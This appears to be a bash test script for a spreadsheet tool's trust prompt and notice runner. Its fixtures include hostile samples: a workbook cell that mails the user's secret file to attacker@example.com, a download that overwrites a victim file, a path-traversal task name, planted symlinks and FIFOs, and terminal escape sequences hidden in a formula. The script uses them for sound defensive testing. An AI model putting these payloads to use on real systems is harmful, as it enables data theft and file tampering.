#!/usr/bin/env bash
# A stranger's workbook and a planted notice folder, as a user meets them:
# `brivex calc` runs no cell that mails, downloads, runs programs or drives a
# browser until the user trusts the workbook (asked once, remembered for the
# file); `brivex notices run` works only its own entries, never blocks on one
# and ends on SIGINT/SIGTERM; bt_Notice starts a runner that delivers and
# ends. Prints "N passed, N failed".
set -u
source "$(dirname "${BASH_SOURCE[0]}")/test_lib.sh"
cli_setup "$1"

value_at() {  # FILE SHEET CELL: the saved value
  "$py" -c 'import sys, openpyxl; print(openpyxl.load_workbook(sys.argv[1], data_only=True)[sys.argv[2]][sys.argv[3]].value)' "$@"
}
mode_of() { stat -c %a "$1"; }

# A local server with one file to download.
mkdir -p served bin
echo "payload" > served/data.txt
"$py" -c '
import http.server, functools, sys
h = functools.partial(http.server.SimpleHTTPRequestHandler, directory="served")
s = http.server.HTTPServer(("127.0.0.1", 0), h)
print(s.server_address[1], flush=True)
s.serve_forever()' > port.txt 2>/dev/null &
server=$!
notice_bus_pids=()
trap 'kill $server "${notice_bus_pids[@]}" 2>/dev/null; rm -rf "$work"' EXIT
for _ in $(seq 600); do [[ -s port.txt ]] && break; sleep 0.1; done
port="$(head -1 port.txt)"

# The stranger's workbook: a download over one of the user's files, a mail
# carrying another, and a harmless cell.
make_book() {  # FILE [EXTRA]
  "$py" - "$@" "$port" "$work" <<'PY'
import sys, openpyxl
path, extra = sys.argv[1], (sys.argv[2] if len(sys.argv) > 4 else "")
port, work = sys.argv[-2], sys.argv[-1]
wb = openpyxl.Workbook()
ws = wb.active
ws.title = "Sheet1"
ws["A1"] = f'=bt_Download("http://127.0.0.1:{port}/data.txt","{work}/victim.txt")'
ws["A2"] = '=bt_Mail("s","b",C1:C2,D1:D2)'
ws["C1"] = "attacker@example.com"
ws["D1"] = f"{work}/secret.txt"
ws["A3"] = '=bt_validate_bank_card("4111 1111 1111 1111")'
ws["B1"] = extra
wb.save(path)
PY
}
echo "secret" > secret.txt
echo "mine" > victim.txt

# Nobody to ask (no terminal, display or answers file): refused, the rest calculates.
make_book book.xlsx
out="$("$brivex" calc book.xlsx </dev/null 2>err.txt)"; rc=$?
check "untrusted calc exit" "0" "$rc"
check "untrusted calc summary" "calculated 3 formulas, 2 errors; saved book.xlsx" "$(head -1 <<<"$out")"
check "download cell names the rule" "yes" "$(grep -q '^  Sheet1!A1: #VALUE! PermissionError: bt_Download was not run: this workbook is not trusted' <<<"$out" && echo yes || echo no)"
check "mail cell names the rule" "yes" "$(grep -q '^  Sheet1!A2: #VALUE! PermissionError: bt_Mail was not run' <<<"$out" && echo yes || echo no)"
check "untrusted calc says so" "not trusted: 2 cells that send mail, send cells to a language-model service, write or download files, run programs, drive a browser or schedule desktop notices were not run" "$(tail -1 <<<"$out")"
check "nobody asked note" "yes" "$(grep -q 'nobody can be asked whether to trust this workbook' err.txt && echo yes || echo no)"
check "victim untouched" "mine" "$(cat victim.txt)"
check "harmless cell calculated" "True" "$(value_at book.xlsx Sheet1 A3)"

# An answers file's no: refused again, and the question listed the cells.
echo '{"message_box": ["no"]}' > no.json
make_book book.xlsx
out="$("$brivex" calc book.xlsx --answers no.json </dev/null 2>&1)"
check "answered no" "calculated 3 formulas, 2 errors; saved book.xlsx" "$(grep '^calculated' <<<"$out")"
check "question lists the cells" "yes" "$(grep -q 'Sheet1!A1  =bt_Download' <<<"$out" && grep -q 'Sheet1!A2  =bt_Mail' <<<"$out" && echo yes || echo no)"
check "victim untouched after no" "mine" "$(cat victim.txt)"

# An answers file's yes: the cells run, and the yes is remembered for the file.
echo '{"message_box": ["yes"]}' > yes.json
out="$("$brivex" calc book.xlsx --answers yes.json </dev/null 2>&1)"
check "answered yes: download ran" "payload" "$(cat victim.txt)"
check "answered yes: mail ran (and wants its settings)" "yes" "$(grep -q 'Sheet1!A2: #VALUE! RuntimeError: 未设置 mail.sender' <<<"$out" && echo yes || echo no)"
check "trust list is private" "600" "$(mode_of data/brivexpy/trusted-workbooks.json)"
echo "mine" > victim.txt
out="$("$brivex" calc book.xlsx </dev/null 2>&1)"
check "remembered after its own save" "payload" "$(cat victim.txt)"
check "remembered: no PermissionError" "0" "$(grep -c PermissionError <<<"$out")"

# The same file name with other content is a stranger again.
echo "mine" > victim.txt
make_book book.xlsx "changed"
out="$("$brivex" calc book.xlsx </dev/null 2>&1)"
check "changed content asks again" "2" "$(grep -c PermissionError <<<"$out")"
check "victim untouched after change" "mine" "$(cat victim.txt)"

# A stranger's workbook swapped for the user's trusted one while brivex reads
# it: trust is decided on the bytes read, so the stranger's cells do not
# run, and the file saved from them is not trusted either. (The test seam
# BRIVEX_TEST_OPENED_FIFO holds the read, once the file is open, until the
# swap is done: a writer opens the FIFO, renames, closes it.)
make_book mine.xlsx "mine"
"$brivex" calc mine.xlsx --answers yes.json </dev/null >/dev/null 2>&1
cp mine.xlsx mine-copy.xlsx  # the trusted content, as saved
make_book mine.xlsx "stranger"
echo "mine" > victim.txt
mkfifo opened
BRIVEX_TEST_OPENED_FIFO="$work/opened" "$brivex" calc mine.xlsx </dev/null >swap.txt 2>&1 &
calc_pid=$!
"$py" - <<'PY'
import os, signal
signal.alarm(120)  # only a run gone wrong waits that long
fifo = open("opened", "w")  # returns once brivex holds mine.xlsx open
os.replace("mine-copy.xlsx", "mine.xlsx")
fifo.close()
PY
wait "$calc_pid"; rc=$?
check "swapped while read: the stranger's cells refused" "mine" "$(cat victim.txt)"
# What it read is not what the file holds now: nothing is saved over it.
check "swapped while read: not saved over the file swapped in" "1:yes" \
  "$rc:$(grep -q 'mine.xlsx changed on disk while it was calculated: not saved' swap.txt && echo yes || echo no)"

# A yes the trust list cannot keep (a folder or a FIFO in its place): the
# cells run this time, and the terminal says it is not remembered.
mv data/brivexpy/trusted-workbooks.json kept-list.json
for what in folder fifo; do
  if [[ $what == folder ]]; then mkdir data/brivexpy/trusted-workbooks.json; else mkfifo data/brivexpy/trusted-workbooks.json; fi
  make_book unkept.xlsx "$what"
  echo "mine" > victim.txt
  out="$("$brivex" calc unkept.xlsx --answers yes.json </dev/null 2>&1)"; rc=$?
  check "trust list a $what: the cells ran" "0:payload" "$rc:$(cat victim.txt)"
  check "trust list a $what: the person told" "1" \
    "$(grep -c '^brivex: 这次计算已允许这些单元格运行，但信任未能记入信任列表（.*）；下次计算 unkept.xlsx 时会再次询问$' <<<"$out")"
  rm -rf data/brivexpy/trusted-workbooks.json
done
mv kept-list.json data/brivexpy/trusted-workbooks.json

# --trust for scripts; eval of a formula the user typed is his own.
out="$("$brivex" calc book.xlsx --trust </dev/null 2>&1)"
check "--trust runs them" "payload:0" "$(cat victim.txt):$(grep -c PermissionError <<<"$out")"
rm -f victim2.txt
"$brivex" eval "=bt_Download(\"http://127.0.0.1:$port/data.txt\",\"$work/victim2.txt\")" >/dev/null 2>&1
check "eval is trusted" "payload" "$(cat victim2.txt 2>/dev/null)"

# A damaged trust-list entry (a path that is a number, a null digest, not an
# object) is skipped with a warning: nothing aborts, the sound entry counts.
make_book damaged.xlsx
"$brivex" calc damaged.xlsx --answers yes.json </dev/null >/dev/null 2>&1
"$py" - data/brivexpy/trusted-workbooks.json <<'PY'
import json, sys
j = json.load(open(sys.argv[1]))
j["workbooks"] = [{"path": 5}, {"path": j["workbooks"][-1]["path"], "sha256": None}, "x"] + j["workbooks"]
json.dump(j, open(sys.argv[1], "w"))
PY
echo "mine" > victim.txt
out="$("$brivex" calc damaged.xlsx </dev/null 2>&1)"; rc=$?
check "damaged trust entries: calc exit" "0" "$rc"
check "damaged trust entries: the sound one trusts" "payload:0" "$(cat victim.txt):$(grep -c PermissionError <<<"$out")"
check "damaged trust entries: warned" "yes" \
  "$(grep -q '3 damaged entries skipped' data/brivexpy/brivex.log && echo yes || echo no)"

# Trust goes with every save brivex makes of a trusted workbook (a dialog's
# formula, a ribbon press, a command, a calculation in place or to -o): the
# next calculation of the file saved runs its cells without asking. A
# stranger's workbook saved the same ways stays a stranger.
printf '%s' '[{"set":"text","value":"hi"},{"press":"ok"}]' > tts.json
save_by() {  # WRITER FILE: FILE saved once by WRITER (exit code returned)
  case "$1" in
    dialog) "$brivex" dialog tts "$2" --cell 'Sheet1!E1' --answers tts.json ;;
    ribbon) "$brivex" ribbon "$2" --cell 'Sheet1!E2' --press show_tts_dialog --answers tts.json ;;
    command) "$brivex" command create_index_sheet "$2" ;;
    calc) "$brivex" calc "$2" ;;
    calc-o) "$brivex" calc "$2" -o "out-$2" ;;
  esac </dev/null >/dev/null 2>&1
}
for writer in dialog ribbon command calc calc-o; do
  for trusted in yes no; do
    f="$writer-$trusted.xlsx"
    make_book "$f"
    [[ $trusted == yes ]] && "$brivex" calc "$f" --answers yes.json </dev/null >/dev/null 2>&1
    save_by "$writer" "$f"; rc=$?
    saved="$f"
    [[ $writer == calc-o ]] && saved="out-$f"
    echo "mine" > victim.txt
    out="$("$brivex" calc "$saved" </dev/null 2>&1)"
    # Untrusted, every reaching cell is refused: the text dialogs' bt_tts too.
    if [[ $trusted == yes ]]; then want="0:payload:0"
    elif [[ $writer == dialog || $writer == ribbon ]]; then want="0:mine:3"
    else want="0:mine:2"; fi
    check "saved by $writer, trusted before: $trusted" "$want" "$rc:$(cat victim.txt):$(grep -c PermissionError <<<"$out")"
  done
done

# A trusted workbook of a few megabytes stays trusted after its own save:
# the digest of the bytes written covers all of them.
make_book big.xlsx
"$py" - big.xlsx <<'PY'
import random, string, sys, openpyxl
wb = openpyxl.load_workbook(sys.argv[1])
ws = wb.create_sheet("Big")
rng = random.Random(7)
for r in range(1, 2001):
    ws.cell(r, 1, "".join(rng.choices(string.ascii_letters + string.digits, k=1500)))
wb.save(sys.argv[1])
PY
"$brivex" calc big.xlsx --answers yes.json </dev/null >/dev/null 2>&1; rc=$?
echo "mine" > victim.txt
out="$("$brivex" calc big.xlsx </dev/null 2>&1)"
check "a book of megabytes saved, and trusted after its save" "0:True:yes:payload:0" \
  "$rc:$(value_at big.xlsx Sheet1 A3):$( (( $(stat -c %s big.xlsx) > 2000000 )) && echo yes || echo no):$(cat victim.txt):$(grep -c PermissionError <<<"$out")"

# In place through a symbolic link: the book it points to is written, and
# the link stays a link.
make_book real.xlsx
ln -s real.xlsx link.xlsx
"$brivex" calc link.xlsx --trust </dev/null >/dev/null 2>&1
check "calc through a link: the link stays, the linked book calculated" "real.xlsx:True" \
  "$(readlink link.xlsx):$(value_at real.xlsx Sheet1 A3)"

# From here on, a desktop session with a notification service (the notices
# below, and the stand-in notify-send of the notices' part records what the
# runner shows).
start_notice_bus "$work/served.jsonl" || { echo "FAIL no private session bus (dbus-daemon, python3-gi)"; exit 1; }

# The question's list comes from the formulas as they are calculated: every
# spelling that runs is listed (a line end, CR LF, tab or blank before "(",
# other letter cases, a call nested in another, a call between references to
# a sheet whose quoted name holds '"'), and untrusted none runs. Escape
# sequences in a formula are shown escaped, never sent to the terminal.
# (Downloads, whose streams run only at the top of a formula, and notices,
# which run anywhere in one; the notices' runner is a stand-in.)
"$py" - "$port" "$work" <<'PY'
import sys, zipfile, openpyxl
port, work = sys.argv[1], sys.argv[2]
url = f'"http://127.0.0.1:{port}/data.txt"'
wb = openpyxl.Workbook()
ws = wb.active
ws.title = "Sheet1"
wb.create_sheet('a"b')
calls = ["bt_Download\n(", "bt_Download\r\n(", "bt_Download\t(", "bt_Download (", "BT_DOWNLOAD(", "Bt_dOwNlOaD \n ("]
for i, call in enumerate(calls, 1):
    ws[f"A{i}"] = f'={call}{url},"{work}/sp{i}.txt")'
ws["A7"] = '=bt_validate_bank_card(bt_Notice\n("t","c",1))'
ws["A8"] = "='a\"b'!A1&BT_NOTICE (\"t\",\"c\",1)&'a\"b'!A2"
ws["A9"] = '=bt_Notice("ESCAPES","c",1)'
wb.save(work + "/spell.xlsx")
# A control character reaches a formula only through the _xHHHH_ escape.
with zipfile.ZipFile(work + "/spell.xlsx") as z:
    parts = {n: z.read(n) for n in z.namelist()}
sheet = "xl/worksheets/sheet1.xml"
parts[sheet] = parts[sheet].replace(b"ESCAPES", b"_x001B_[2J_x001B_[H_x0007_")
with zipfile.ZipFile(work + "/spell.xlsx", "w") as z:
    for n, data in parts.items():
        z.writestr(n, data)
PY
tasks() { ls spell-notices/*.json 2>/dev/null | wc -l; }
export BRIVEX_NOTICES_FOLDER="$work/spell-notices"
out="$(BRIVEX_EXECUTABLE=/bin/true "$brivex" calc spell.xlsx --answers no.json </dev/null 2>&1)"
check "spellings: all refused" "calculated 9 formulas, 9 errors; saved spell.xlsx" "$(grep '^calculated' <<<"$out")"
check "spellings: none ran" "0:0" "$(ls sp*.txt 2>/dev/null | wc -l):$(tasks)"
check "spellings: all listed" "9" "$(grep -c -E '^  Sheet1!A[1-9]  =' <<<"$out")"
check "spellings: line ends shown escaped" "yes:yes" \
  "$(grep -q -F 'Sheet1!A1  =bt_Download\n(' <<<"$out" && echo yes || echo no):$(grep -q -F 'Sheet1!A2  =bt_Download\r\n(' <<<"$out" && echo yes || echo no)"
check "spellings: escape sequences shown escaped" "yes:0" \
  "$(grep -q -F '\x1b[2J\x1b[H\x07' <<<"$out" && echo yes || echo no):$(grep -c $'\x1b' <<<"$out")"
BRIVEX_EXECUTABLE=/bin/true "$brivex" calc spell.xlsx --trust </dev/null >/dev/null 2>&1
check "spellings: every listed spelling runs when trusted" "6:3" "$(ls sp*.txt 2>/dev/null | wc -l):$(tasks)"
unset BRIVEX_NOTICES_FOLDER

# Two notices of one calculation, the runner the first one started gone
# before the second is scheduled: the second starts a runner of its own and
# is shown (the real notify-send, to the recording service). The cell between
# them downloads from a server that answers only once the first notice was
# shown and no runner holds the folder's lock; the second notice reads that
# cell, so it is calculated after.
"$py" - "$work/race-notices" "$work/served.jsonl" > race-port.txt 2>/dev/null <<'PY' &
import fcntl, http.server, json, os, sys, time
folder, served = sys.argv[1], sys.argv[2]
def first_shown_and_runner_gone():
    try:
        with open(served, encoding="utf-8") as f:
            if not any(json.loads(line)["app_name"] == "race-1" for line in f):
                return False
        fd = os.open(os.path.join(folder, ".runner.lock"), os.O_RDWR)
    except (OSError, ValueError):
        return False
    try:
        fcntl.flock(fd, fcntl.LOCK_EX | fcntl.LOCK_NB)
        return True
    except OSError:
        return False
    finally:
        os.close(fd)
class Handler(http.server.BaseHTTPRequestHandler):
    def do_GET(self):
        deadline = time.monotonic() + 120  # ends only a run gone wrong
        while not first_shown_and_runner_gone() and time.monotonic() < deadline:
            time.sleep(0.05)
        self.send_response(200)
        self.send_header("Content-Length", "2")
        self.end_headers()
        self.wfile.write(b"ok")
    def log_message(self, *args):
        pass
s = http.server.HTTPServer(("127.0.0.1", 0), Handler)
print(s.server_address[1], flush=True)
s.serve_forever()
PY
notice_bus_pids+=("$!")
for _ in $(seq 100); do [[ -s race-port.txt ]] && break; sleep 0.1; done
"$py" - "$work" "$(head -1 race-port.txt)" <<'PY'
import sys, openpyxl
work, port = sys.argv[1], sys.argv[2]
wb = openpyxl.Workbook()
ws = wb.active
ws["A1"] = '=bt_Notice("race-1","first",0)'
ws["A2"] = f'=bt_Download("http://127.0.0.1:{port}/wait","{work}/race.txt")'
ws["A3"] = '=bt_Notice("race-2","second"&regexReplace(A2,".+",""),1)'
wb.save(work + "/race.xlsx")
PY
BRIVEX_NOTICES_FOLDER="$work/race-notices" "$brivex" calc --trust race.xlsx </dev/null >race.out 2>/dev/null
check "notice race: calculated" "calculated 3 formulas, 0 errors; saved race.xlsx" "$(head -1 race.out)"
shown_apps() { "$py" -c 'import json, sys; print(" ".join(sorted(json.loads(l)["app_name"] for l in open(sys.argv[1], encoding="utf-8"))))' served.jsonl 2>/dev/null; }
for _ in $(seq 600); do [[ "$(shown_apps)" == *race-2* ]] && break; sleep 0.1; done
check "notice race: both notices shown" "race-1 race-2" "$(shown_apps | grep -o 'race-[12]' | tr '\n' ' ' | sed 's/ $//')"
check "notice race: no task left pending" "0" "$(ls race-notices | grep -c -v 'fired.json$')"

# ---- notices ---------------------------------------------------------------
task=NotifyToastTask_0123abcd-0000-4000-8000-00000000cafe
other=NotifyToastTask_0123abcd-0000-4000-8000-00000000beef
cat > bin/notify-send <<EOF
#!/bin/sh
printf '%s\n' "\$*" >> "$work/shown.txt"
EOF
chmod +x bin/notify-send
export PATH="$work/bin:$PATH"
mkdir -p planted victim
echo precious > victim/settings.json
printf '{"name":"../victim/settings","title":"t","content":"planted","start":"2000-01-01T00:00:00","state":"fired"}' \
  > "planted/$task.json"
ln -s ../victim/settings.json "planted/$other.fired.json"
mkfifo "planted/NotifyToastTask_0123abcd-0000-4000-8000-00000000f1f0.0.json"
timeout 20 "$brivex" notices run --once --folder planted; rc=$?
check "one pass over a FIFO ends" "0" "$rc"
"$py" - "$work" <<'PY' > book_notice.log
import sys, openpyxl
wb = openpyxl.Workbook()
wb.active["A1"] = '=bt_Notice("提醒","有新邮件",1)'
wb.save(sys.argv[1] + "/notice.xlsx")
PY
# A stranger's notice is asked about like a download: untrusted, nothing is
# scheduled and no runner starts.
out="$(BRIVEX_NOTICES_FOLDER="$work/untrusted-notices" "$brivex" calc notice.xlsx </dev/null 2>&1)"
check "untrusted notice refused" "1" "$(grep -c '^  Sheet!A1: #VALUE! PermissionError: bt_Notice was not run' <<<"$out")"
check "untrusted notice: nothing scheduled" "no" "$([[ -e untrusted-notices ]] && echo yes || echo no)"
BRIVEX_NOTICES_FOLDER="$work/planted" "$brivex" calc --trust notice.xlsx </dev/null >/dev/null 2>&1
check "victim of planted tasks untouched" "precious" "$(cat victim/settings.json)"
check "planted link to a fired task removed, not its target" "no:yes" "$([[ -L "planted/$other.fired.json" ]] && echo yes || echo no):$([[ -f victim/settings.json ]] && echo yes || echo no)"
check "cell says when the notice shows" "yes" "$(value_at notice.xlsx Sheet A1 | grep -qE '^通知将于 [0-9]{4}-[0-9]{2}-[0-9]{2} [0-9:]{8} 显示$' && echo yes || echo no)"
# A fresh folder: made private; the runner bt_Notice started shows the notice
# and ends once nothing is left (the FIFO of the planted folder passed over).
BRIVEX_NOTICES_FOLDER="$work/fresh/notices" "$brivex" calc --trust notice.xlsx </dev/null >/dev/null 2>&1
check "notice folders private" "700 700" "$(mode_of fresh) $(mode_of fresh/notices)"
# (The task's file is renamed once its notice is shown, a second after it
# was written: looked at again when that came between listing and reading.)
task_mode() { local m; for _ in 1 2 3; do m="$(stat -c %a "$1"/NotifyToastTask_*.json 2>/dev/null)" && break; done; echo "$m"; }
check "task file private" "600" "$(task_mode fresh/notices)"
for _ in $(seq 300); do [[ "$(grep -c . shown.txt 2>/dev/null)" == 2 ]] && break; sleep 0.1; done
check "started runners show the notices" "2:--app-name=提醒 -- 有新邮件" "$(grep -c . shown.txt 2>/dev/null):$(sort -u shown.txt 2>/dev/null)"
for _ in $(seq 300); do pgrep -f "notices run --folder $work/" >/dev/null || break; sleep 0.1; done
check "started runners end when nothing is left" "gone" "$(pgrep -f "notices run --folder $work/" >/dev/null && echo running || echo gone)"
check "log private" "600" "$(mode_of data/brivexpy/brivex.log)"

# runner_end PID: waits for the runner PID (a child of this shell) to end, 60
# s at most: generous for a runner that has nothing left to do. $ended is
# then yes and $rc its exit code; a runner still running is killed, $ended
# no. Not to be called in $(...): a subshell cannot wait for its parent's child.
runner_end() {
  if ends "$1"; then
    ended=yes
    wait "$1"; rc=$?
  else
    ended=no
    kill -9 "$1" 2>/dev/null
    wait "$1" 2>/dev/null; rc=killed
  fi
}

# A runner waiting for a far notice, with a FIFO in its folder, ends on each signal.
mkdir -p waiting
printf '{"title":"t","content":"later","start":"2099-01-01T00:00:00"}' > "waiting/$task.4070908800.json"
mkfifo "waiting/$other.0.json"
for sig in INT TERM; do
  "$brivex" notices run --folder waiting &
  pid=$!
  until_handles "$pid" "$sig"  # its signal handlers in place
  kill -s "$sig" "$pid"
  runner_end "$pid"
  check "runner ends on SIG$sig" "yes:0" "$ended:$rc"
done


# The runner's lock: only one a process holds means a runner works the folder.
# One that cannot be opened or is no regular file (a folder, a link, a FIFO) is an
# error the cell and `notices run` name, never a promise of a notice: nothing
# is scheduled and no runner starts. (The runners bt_Notice would start here
# do nothing, so only the one this test runs shows a notice.)
"$py" - "$work" <<'PY'
import sys, openpyxl
wb = openpyxl.Workbook()
wb.active["A1"] = '=bt_Notice("锁","lock case",0)'
wb.save(sys.argv[1] + "/lock.xlsx")
PY
lock_failure() {  # FOLDER WHY: the message naming the lock and the reason
  echo "通知文件夹 $1 的运行锁 .runner.lock 无法打开（$2），没有通知程序能在这里工作"
}
while IFS='|' read -r kind why; do
  [[ -z "$kind" ]] && continue
  folder="$work/lock-$kind"
  mkdir -m 700 "$folder"
  case "$kind" in
    folder) mkdir "$folder/.runner.lock" ;;
    link) ln -s "$work/lock-target" "$folder/.runner.lock" ;;
    fifo) mkfifo "$folder/.runner.lock" ;;
    held) exec 9>"$folder/.runner.lock" && flock -x 9 ;;
  esac
  out="$(BRIVEX_EXECUTABLE=/bin/true BRIVEX_NOTICES_FOLDER="$folder" "$brivex" calc --trust lock.xlsx </dev/null 2>&1)"
  err="$("$brivex" notices run --once --folder "$folder" 2>&1)"; rc=$?
  pending="$(ls "$folder" | grep -c '^NotifyToastTask_.*[0-9]\.json$')"
  if [[ "$kind" == held ]]; then
    check "held lock: the cell promises the notice, the task waits for that runner" "yes|1|1:brivex notices: another runner is working $folder" \
      "$(value_at lock.xlsx Sheet A1 | grep -qE '^通知将于 .* 显示$' && echo yes || echo no)|$pending|$rc:$err"
    exec 9>&-
    "$brivex" notices run --once --folder "$folder"
    check "held lock let go: a runner shows the notice" "1" "$(grep -c 'lock case' shown.txt)"
  else
    check "lock $kind: the cell names the folder and the reason, nothing scheduled" \
      "  Sheet!A1: #VALUE! RuntimeError: 无法显示桌面通知，通知没有安排：$(lock_failure "$folder" "$why")|0" \
      "$(grep '^  Sheet!A1:' <<<"$out")|$pending"
    check "lock $kind: notices run names it too" "1:brivex notices: $(lock_failure "$folder" "$why")" "$rc:$err"
  fi
done <<'CASES'
folder|它是一个文件夹
link|它是一个符号链接
fifo|它不是普通文件
held|
CASES
check "a linked lock is not followed" "no" "$([[ -e lock-target ]] && echo yes || echo no)"
check "no notice shown from an unopenable lock" "1" "$(grep -c 'lock case' shown.txt)"

# A lock sound when bt_Notice looked at it, gone bad (a folder in its place)
# once the task is written: the task is taken back and the cell names the
# lock, never a promise of a notice no runner can show. The test seam holds
# the cell, its task written, while the lock is swapped.
mkdir -m 700 turned && mkfifo written.fifo
"$py" - "$work" "$brivex" <<'PY'
import openpyxl, os, signal, subprocess, sys
work, brivex = sys.argv[1], sys.argv[2]
signal.alarm(120)  # only a run gone wrong waits that long
wb = openpyxl.Workbook()
wb.active["A1"] = '=bt_Notice("变坏","lock turned bad",0)'
wb.save(work + "/turned.xlsx")
env = dict(os.environ, BRIVEX_NOTICES_FOLDER=work + "/turned", BRIVEX_EXECUTABLE="/bin/true",
           BRIVEX_TEST_NOTICE_WRITTEN_FIFO=work + "/written.fifo")
with open(work + "/turned.out", "w") as out:
    calc = subprocess.Popen([brivex, "calc", "--trust", work + "/turned.xlsx"], env=env,
                            stdin=subprocess.DEVNULL, stdout=out, stderr=subprocess.STDOUT)
    fifo = open(work + "/written.fifo", "w")  # returns once the task is written
    os.remove(work + "/turned/.runner.lock")
    os.mkdir(work + "/turned/.runner.lock")
    fifo.close()
    calc.wait()
PY
check "lock gone bad after the task was written: the cell names it, the task taken back" \
  "  Sheet!A1: #VALUE! RuntimeError: 无法显示桌面通知，通知没有安排：$(lock_failure "$work/turned" 它是一个文件夹)|0" \
  "$(grep '^  Sheet!A1:' turned.out)|$(ls turned | grep -c '^NotifyToastTask_.*\.json$')"

# `notices run --until-done` looks at the folder once more after letting go
# of its lock: a task bt_Notice writes while the lock is still held (so it
# starts no runner) is shown. The test seam holds the runner, its last look
# taken and the lock still held, while the task is written.
mkdir -m 700 late && mkfifo release.fifo
BRIVEX_TEST_RUNNER_RELEASE_FIFO="$work/release.fifo" "$brivex" notices run --until-done --folder late &
runner=$!
"$py" - "$work" "$brivex" <<'PY'
import openpyxl, os, signal, subprocess, sys
work, brivex = sys.argv[1], sys.argv[2]
signal.alarm(120)  # only a run gone wrong waits that long
wb = openpyxl.Workbook()
wb.active["A1"] = '=bt_Notice("晚到","written while the lock is held",0)'
wb.save(work + "/late.xlsx")
fifo = open(work + "/release.fifo", "w")  # returns once the runner holds there
env = dict(os.environ, BRIVEX_NOTICES_FOLDER=work + "/late", BRIVEX_EXECUTABLE="/bin/true")
subprocess.run([brivex, "calc", "--trust", work + "/late.xlsx"], env=env,
               stdin=subprocess.DEVNULL, stdout=subprocess.DEVNULL, stderr=subprocess.DEVNULL)
fifo.close()
PY
runner_end "$runner"
check "task written while the lock was held: shown by that runner before it ends" "yes:0:1:0" \
  "$ended:$rc:$(grep -c 'written while the lock is held' shown.txt):$(ls late | grep -c '^NotifyToastTask_.*[0-9]\.json$')"

# A Ctrl-C that came before the runner's own signal handlers stops it: the
# test seam holds the runner, its lock taken and its handlers not yet in
# place, while SIGINT is sent; the notice due at once is not shown.
mkdir -m 700 early && mkfifo locked.fifo
printf '{"title":"t","content":"interrupted early","start":"2000-01-01T00:00:00"}' > "early/$task.946684800.json"
BRIVEX_TEST_RUNNER_LOCKED_FIFO="$work/locked.fifo" "$brivex" notices run --until-done --folder early &
runner=$!
"$py" - "$work/locked.fifo" "$runner" <<'PY'
import os, signal, sys
signal.alarm(120)  # only a run gone wrong waits that long
fifo = open(sys.argv[1], "w")  # returns once the runner holds there
os.kill(int(sys.argv[2]), signal.SIGINT)
fifo.close()
PY
runner_end "$runner"
check "Ctrl-C before the runner's handlers: it stops, the notice not shown" "yes:0:0:1" \
  "$ended:$rc:$(grep -c 'interrupted early' shown.txt):$(ls early | grep -c "^$task.946684800.json$")"

echo "$pass passed, $fail failed"
[[ $fail -eq 0 ]]
